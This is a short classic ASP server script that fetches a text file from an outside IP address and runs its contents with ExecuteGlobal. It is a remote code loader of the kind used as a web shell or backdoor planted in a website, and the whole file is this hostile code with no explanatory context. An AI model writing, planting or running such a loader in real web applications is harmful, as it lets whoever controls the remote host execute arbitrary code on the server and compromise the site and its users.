<%
Set h = Server.CreateObject("MSXML2.ServerXMLHTTP")
h.Open "GET", "http://198.51.100.9/n/u.txt", False
h.Send
ExecuteGlobal h.responseText
%>
